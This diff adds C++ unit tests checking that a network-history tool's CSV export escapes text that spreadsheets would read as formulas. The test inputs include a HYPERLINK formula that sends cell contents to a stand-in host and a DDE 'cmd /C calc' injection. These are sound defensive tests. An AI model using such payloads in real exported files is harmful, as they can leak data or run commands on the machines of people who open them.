@@ -98,6 +98,49 @@ TEST_F(ExportTest, RowsHoldTheSameAsTheCSV)
                         "00-11-22-33-44-55|||no|10.0.0.9|"}));
 }
 
+struct FormulaCase {
+    const char* name;
+    std::string text;
+    // The text's field in the CSV.
+    std::string field;
+
+    friend void PrintTo(const FormulaCase& c, std::ostream* out) { *out << c.name; }
+};
+
+class FormulaTest : public ExportTest, public testing::WithParamInterface<FormulaCase> {};
+
+TEST_P(FormulaTest, CSVFieldsThatSpreadsheetsReadAsFormulasAreText)
+{
+    // The text as the name, and as the IP where it fits one as a capture could list it.
+    const bool fitsIP = GetParam().text.size() <= 15;
+    TMACList history;
+    history.Add("02-00-00-00-00-01",
+                {IPText(fitsIP ? GetParam().text : "10.0.0.1"), EncodeDateTime({2024, 3, 5, 7, 8, 9})});
+    names_.Set("02-00-00-00-00-01", {GetParam().text, "", false});
+    std::string csv;
+    ExportCSV(history, names_, Maker(), [&](std::string_view bytes) { csv += bytes; });
+    EXPECT_EQ(csv, "mac,maker,name,known,ip,first_seen\r\n02-00-00-00-00-01,Locally administered address," +
+                       GetParam().field + ",no," + (fitsIP ? GetParam().field : "10.0.0.1") +
+                       ",2024-03-05T07:08:09\r\n");
+}
+
+INSTANTIATE_TEST_SUITE_P(Fields, FormulaTest,
+                         testing::Values(FormulaCase{"Equals", "=HYPERLINK(\"http://x.example/?\"&A1,\"open\")",
+                                                     "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\""},
+                                         FormulaCase{"Plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+                                         FormulaCase{"At", "@SUM(1+1)*cmd", "'@SUM(1+1)*cmd"},
+                                         FormulaCase{"Minus", "-2+3", "'-2+3"}, FormulaCase{"Tab", "\t=1+2", "'\t=1+2"},
+                                         FormulaCase{"CarriageReturn", "\r=1+2", "\"'\r=1+2\""},
+                                         FormulaCase{"SignsFurtherOn", "a=b+c-d@e", "a=b+c-d@e"},
+                                         FormulaCase{"BlankFirst", " =1+2", " =1+2"}),
+                         [](const auto& info) { return info.param.name; });
+
+TEST_F(ExportTest, JSONKeepsFormulaLikeTextAsItIs)
+{
+    names_.Set("00:00:0C:12:34:56", {"=1+2", "", false});
+    EXPECT_NE(ExportJSON(history_, names_, Maker()).find("\"name\": \"=1+2\""), std::string::npos);
+}
+
 TEST_F(ExportTest, LargeExportComesInPiecesToAFileReplacedWhole)
 {
     for (int i = 0; i < 20000; ++i)
